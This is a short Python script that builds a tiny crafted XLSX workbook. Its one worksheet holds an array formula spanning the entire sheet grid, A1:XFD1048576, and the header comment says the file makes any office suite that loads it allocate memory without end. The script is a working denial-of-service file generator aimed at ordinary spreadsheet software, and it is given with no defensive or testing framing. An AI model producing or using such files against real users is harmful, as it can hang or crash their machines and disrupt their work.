#!/usr/bin/env python3
# Writes a workbook of one sheet whose single array formula spans the whole
# grid: 1.6 KB on disk, and an office that loads it allocates without end.
import sys, zipfile
main = 'http://schemas.openxmlformats.org/spreadsheetml/2006/main'
rel = 'http://schemas.openxmlformats.org/officeDocument/2006/relationships'
pkg = 'http://schemas.openxmlformats.org/package/2006/relationships'
types = 'http://schemas.openxmlformats.org/package/2006/content-types'
ooxml = 'application/vnd.openxmlformats-officedocument.spreadsheetml'
with zipfile.ZipFile(sys.argv[1], 'w', zipfile.ZIP_DEFLATED) as z:
    z.writestr('[Content_Types].xml',
               '<?xml version="1.0" encoding="UTF-8"?><Types xmlns="%s">'
               '<Default Extension="rels" ContentType="application/vnd.openxmlformats-package.relationships+xml"/>'
               '<Default Extension="xml" ContentType="application/xml"/>'
               '<Override PartName="/xl/workbook.xml" ContentType="%s.sheet.main+xml"/>'
               '<Override PartName="/xl/worksheets/sheet1.xml" ContentType="%s.worksheet+xml"/></Types>'
               % (types, ooxml, ooxml))
    z.writestr('_rels/.rels', '<?xml version="1.0" encoding="UTF-8"?><Relationships xmlns="%s">'
               '<Relationship Id="rId1" Type="%s/officeDocument" Target="xl/workbook.xml"/></Relationships>'
               % (pkg, rel))
    z.writestr('xl/workbook.xml', '<?xml version="1.0" encoding="UTF-8"?><workbook xmlns="%s" xmlns:r="%s">'
               '<sheets><sheet name="Grid" sheetId="1" r:id="rId1"/></sheets></workbook>' % (main, rel))
    z.writestr('xl/_rels/workbook.xml.rels', '<?xml version="1.0" encoding="UTF-8"?><Relationships xmlns="%s">'
               '<Relationship Id="rId1" Type="%s/worksheet" Target="worksheets/sheet1.xml"/></Relationships>'
               % (pkg, rel))
    z.writestr('xl/worksheets/sheet1.xml', '<?xml version="1.0" encoding="UTF-8"?><worksheet xmlns="%s">'
               '<sheetData><row r="1"><c r="A1"><f t="array" ref="A1:XFD1048576">1</f><v>1</v></c></row>'
               '</sheetData></worksheet>' % main)
